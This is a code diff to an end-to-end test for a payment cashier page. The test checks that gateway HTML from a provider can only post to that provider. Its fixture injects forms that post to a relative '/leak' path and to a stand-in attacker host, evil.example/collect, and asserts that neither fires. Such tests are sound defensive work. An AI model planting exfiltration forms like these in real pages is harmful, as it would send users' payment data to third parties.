@@ -7,7 +7,7 @@ import type { Locator, Page } from 'playwright-core';
 import { beforeAll, describe, expect, it } from 'vitest';
 import { allGoods } from '../../server/src/data/catalogue';
 import { buildCashierHarness, openHarness } from './services_harness';
-import { baseUrl, errorsOf, screenshot, topPage } from './support';
+import { baseUrl, cannedAnswer, errorsOf, screenshot, topPage } from './support';
 
 beforeAll(buildCashierHarness, 120_000);
 
@@ -60,8 +60,13 @@ async function isPaid(token: string, orderNo: string): Promise<boolean> {
 
 /** Signed in as the member, "确认支付" on the order-placed stand-in opens the order's cashier. */
 async function openCashier(token: string, order: { orderNo: string; price: string }, dark = false): Promise<Page> {
+  return (await openCashierWithLeaks(token, order, dark)).page;
+}
+
+/** The same, with the requests the page made to "/leak". */
+async function openCashierWithLeaks(token: string, order: { orderNo: string; price: string }, dark = false) {
   const record = JSON.stringify(JSON.stringify({ id: MEMBER.id, mobile: MEMBER.mobile, token }));
-  const { page } = await openHarness(
+  const { page, leaks } = await openHarness(
     {},
     {
       name: 'cashier_harness',
@@ -76,7 +81,7 @@ async function openCashier(token: string, order: { orderNo: string; price: strin
   );
   await page.getByRole('button', { name: '确认支付' }).click();
   await topPage(page).getByTestId('pay-channel').first().waitFor();
-  return page;
+  return { page, leaks };
 }
 
 /** Opens the cashier again over whatever page is on top, as the order pages will. */
@@ -181,6 +186,43 @@ describe('the cashier', () => {
     }
     await topPage(page).getByText('OrderDetailPage').waitFor();
     expect(errorsOf(page)).toEqual([]);
+  });
+
+  it("the HTML gateway's forms post only to the provider, and only inside their frame", async () => {
+    const token = await memberToken();
+    const order = await placeOrder(token);
+    const gateway = `${baseUrl()}/sim-pay/gateway/cancel`;
+    await cannedAnswer({
+      path: '/drt/reapal/appPay',
+      body: {
+        code: 0,
+        message: 'ok',
+        data: {
+          Object: {
+            orderSn: order.orderNo,
+            thirdHtml:
+              `<form method="post" action="${gateway}"><button>取消支付</button></form>` +
+              '<form method="post" action="/leak"><button>相对地址</button></form>' +
+              '<form method="post" action="https://evil.example/collect"><button>别处</button></form>',
+          },
+        },
+      },
+    });
+    const { page, leaks } = await openCashierWithLeaks(token, order);
+    await channel(page, '快捷支付').check();
+    await payButton(page).click();
+    const frame = page.frameLocator('iframe[srcdoc]');
+    await frame.getByRole('button', { name: '相对地址' }).waitFor();
+    const actions = await frame.locator('form').evaluateAll((all) => all.map((f) => f.getAttribute('action')));
+    expect(actions).toEqual([gateway, null, null]);
+    await frame.getByRole('button', { name: '相对地址' }).click();
+    await frame.getByRole('button', { name: '别处' }).click();
+    await page.waitForTimeout(500);
+    expect(leaks).toEqual([]);
+    // The one allowed form reaches the provider, which knows no such payment.
+    await frame.getByRole('button', { name: '取消支付' }).click();
+    await frame.getByText('支付信息不存在').waitFor();
+    expect(page.url()).toContain('/__harness/cashier_harness/');
   });
 
   it('looks right in the dark theme, with the keypad over it', async () => {
